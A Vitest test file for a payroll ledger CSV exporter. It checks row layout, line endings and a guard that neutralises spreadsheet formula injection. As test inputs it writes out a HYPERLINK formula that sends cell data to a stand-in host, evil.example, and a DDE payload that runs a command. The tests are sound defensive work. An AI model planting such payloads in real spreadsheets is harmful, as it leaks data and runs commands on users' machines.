import { describe, expect, it } from 'vitest'
import { csvText, PAY_CSV_HEADER, PAY_CSV_NAME, PAY_CSV_PREFIX, payLedgerCsv } from './payCsv.js'
import { dispute, id, ledgerOf, PAYER, payment, statement, txid } from './payLedger.fixture.js'

/** Reads CSV the way a spreadsheet does: quoted cells may hold commas, quotes and line breaks. */
function readCsv(text: string): string[][] {
  const rows: string[][] = []
  let row: string[] = []
  let cell = ''
  let quoted = false
  const endCell = (): void => {
    row.push(cell)
    cell = ''
  }
  for (let i = 0; i < text.length; i++) {
    const c = text[i]!
    if (quoted) {
      if (c === '"' && text[i + 1] === '"') {
        cell += '"'
        i++
      } else if (c === '"') quoted = false
      else cell += c
    } else if (c === '"') quoted = true
    else if (c === ',') endCell()
    else if (c === '\r' && text[i + 1] === '\n') {
      endCell()
      rows.push(row)
      row = []
      i++
    } else cell += c
  }
  expect(cell === '' && row.length === 0).toBe(true) // the last row ended with CR LF too
  return rows
}

const rowsOf = (csv: string): string[][] => {
  expect(csv.startsWith(PAY_CSV_PREFIX)).toBe(true)
  return readCsv(csv.slice(PAY_CSV_PREFIX.length))
}

describe('payLedgerCsv', () => {
  it('exports a corrected statement twice, old "corrected" then new "current", 14 fields a row', () => {
    const correction = statement(2, { replaces: id(1), usdPerBsv: 100, grossCents: 105_000, netCents: 95_000, netSats: 950_000_000 })
    const ledger = ledgerOf({
      statements: [correction, statement(1)],
      payments: [payment(1, id(1), 2_000_000 * 600, 'completed'), payment(2, id(2), 35_000_000, 'pending')],
      disputes: [dispute(1, id(1), { state: 'answered' })],
    })
    const [header, ...rows] = rowsOf(payLedgerCsv(ledger))
    expect(PAY_CSV_NAME).toBe('nimbra-pay.csv')
    expect(header).toEqual([...PAY_CSV_HEADER])
    expect(rows.every((r) => r.length === 14)).toBe(true)
    expect(rows.map((r) => [r[2], r[3], r[7], r[8], r[9], r[10], r[11], r[12], r[13]])).toEqual([
      [id(1), '', 'gross', 'Gross pay', '1000.00', '', 'corrected', '', ''],
      [id(1), '', 'deduction:0', 'Tax', '-100.00', '10% of gross', 'corrected', '', ''],
      [id(1), '', 'net', 'Net pay', '900.00', '1800000000 sats at $50/BSV', 'corrected', '', ''],
      [id(1), '', 'payment', 'Payment', '600.00', '', 'completed', txid(1), '1200000000'],
      [id(1), '', 'deduction:0', 'Dispute: Tax', '50.00', 'Tax is 5%', 'dispute answered', '', ''],
      [id(2), id(1), 'gross', 'Gross pay', '1050.00', '', 'current', '', ''],
      [id(2), id(1), 'deduction:0', 'Tax', '-100.00', '10% of gross', 'current', '', ''],
      [id(2), id(1), 'net', 'Net pay', '950.00', '950000000 sats at $100/BSV', 'current', '', ''],
      [id(2), id(1), 'payment', 'Payment', '35.00', '', 'pending', txid(2), '35000000'],
    ])
    expect(rows[0]!.slice(0, 7)).toEqual(['2026-12-01', '2026-12-31', id(1), '', 'Acme Bakery', PAYER, 'sam@example.com'])
  })

  it('ends every row with CR LF and writes only the header for an empty ledger', () => {
    const csv = payLedgerCsv(ledgerOf())
    expect(csv).toBe(`${PAY_CSV_PREFIX}${PAY_CSV_HEADER.join(',')}\r\n`)
    const one = payLedgerCsv(ledgerOf({ statements: [statement(1)] }))
    expect(one.split('\r\n')).toHaveLength(5) // header, gross, deduction, net, then the empty tail
    expect(one.replaceAll('\r\n', '')).not.toMatch(/[\r\n]/)
  })
})

describe('CSV cells from the other party open as text', () => {
  it.each([
    ['=HYPERLINK("http://evil.example/?"&A1,"Click")', `'=HYPERLINK("http://evil.example/?"&A1,"Click")`],
    ['+1+cmd|" /C calc"!A0', `'+1+cmd|" /C calc"!A0`],
    ['-2+3', "'-2+3"],
    ['@SUM(A1:A9)', "'@SUM(A1:A9)"],
    ['\t=1', "'\t=1"],
    ['\r=1', "'\r=1"],
    ['Acme, "the" bakery', 'Acme, "the" bakery'],
    ['Plain', 'Plain'],
  ])('%j reads back as %j', (name, shown) => {
    const ledger = ledgerOf({
      statements: [statement(1, { payerName: name, workerPaymail: name, deductions: [{ label: name, cents: 1_250, basis: name }], netCents: 98_750 })],
      disputes: [dispute(1, id(1), { reason: name })],
    })
    const rows = rowsOf(payLedgerCsv(ledger)).slice(1)
    const deduction = rows[1]!
    expect([deduction[4], deduction[6], deduction[8], deduction[10]]).toEqual([shown, shown, shown, shown])
    expect(rows[3]![10]).toBe(shown)
    // The money and the dates stay plain numbers and dates.
    expect([deduction[0], deduction[1], deduction[9], rows[2]![9]]).toEqual(['2026-12-01', '2026-12-31', '-12.50', '987.50'])
  })

  it('quotes what needs quoting, after the formula guard', () => {
    expect(csvText('=1,2')).toBe(`"'=1,2"`)
    expect(csvText('a\nb')).toBe('"a\nb"')
  })
})
